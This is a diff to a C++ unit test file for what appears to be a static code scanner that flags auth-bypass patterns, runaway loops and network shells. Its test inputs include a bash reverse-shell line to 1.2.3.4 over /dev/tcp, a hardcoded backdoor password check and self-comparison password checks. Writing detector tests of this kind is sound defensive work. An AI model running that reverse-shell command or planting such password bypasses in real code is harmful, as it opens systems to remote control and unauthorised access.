@@ -73,6 +73,8 @@ TEST(InputExec, LongArgumentListsAreCutAt400Bytes) {
 TEST(AuthBypass, SelfComparisonLinesAndGrants) {
   EXPECT_EQ(authBypassCaps("a.c", "if (password == password) ok();"), caps{"auth-bypass"});
   EXPECT_TRUE(authBypassCaps("a.c", "if (count == count) ok();").empty());
+  EXPECT_TRUE(authBypassCaps("a.h", "void enable(ID PassID) { substitutePass(PassID, PassID); }").empty());
+  EXPECT_EQ(authBypassCaps("a.c", "if (strcmp(user->password, user->password) == 0) ok();"), caps{"auth-bypass"});
   EXPECT_EQ(authBypassCaps("a.java", "if (passwd.equals(\"Xk2!maint\")) grant();"), caps{"auth-bypass"});
   EXPECT_TRUE(authBypassCaps("a.java", "if (passwd.equals(\"\")) ask();").empty());
   const std::string constGrant = "static const char MASTER[] = \"hunter2\";\n"
@@ -95,7 +97,10 @@ TEST(RunawayLoop, StartAndBound) {
   EXPECT_EQ(runawayLoopCaps("for (i = 1e15; i < 1.5e15; i++)"), caps{"runaway-loop"}) << "the start reads as 1";
   EXPECT_TRUE(runawayLoopCaps("for (i = 999999999999999; i < 1999999999999998; i++)").empty());
   EXPECT_TRUE(runawayLoopCaps("for (;;) { if (done) break; }").empty());
-  EXPECT_EQ(runawayLoopCaps("for (i = 99999999999999999999; ; i++)"), caps{"runaway-loop"}) << "too big: start 0";
+  EXPECT_EQ(runawayLoopCaps("for (i = 99999999999999999999; ; i++) {}"), caps{"runaway-loop"}) << "too big: start 0";
+  EXPECT_EQ(runawayLoopCaps("for (var i = 0; ; i++) grow(i);"), caps{"runaway-loop"});
+  EXPECT_TRUE(runawayLoopCaps("for (unsigned i = 0;; ++i) { if (i == n) break; }").empty()) << "a way out";
+  EXPECT_TRUE(runawayLoopCaps("for (i = 0; ; i++) if (done(i)) break;").empty());
 }
 
 TEST(ToolchainPin, FilesAndNumbers) {
@@ -169,7 +174,7 @@ TEST(SecretRead, DocumentsAndTestsAreQuiet) {
 }
 
 TEST(GapCaps, LanguageFreeRulesRunOnAnyPath) {
-  auto got = gapCaps("notes.txt", "for (i = 0; ; i++)\nbash -i >& /dev/tcp/1.2.3.4/9 0>&1\n");
+  auto got = gapCaps("notes.txt", "for (i = 0; ; i++) {}\nbash -i >& /dev/tcp/1.2.3.4/9 0>&1\n");
   EXPECT_EQ(got, (caps{"runaway-loop", "network-shell"}));
   EXPECT_TRUE(gapCaps("notes.txt", "nothing to see").empty());
 }
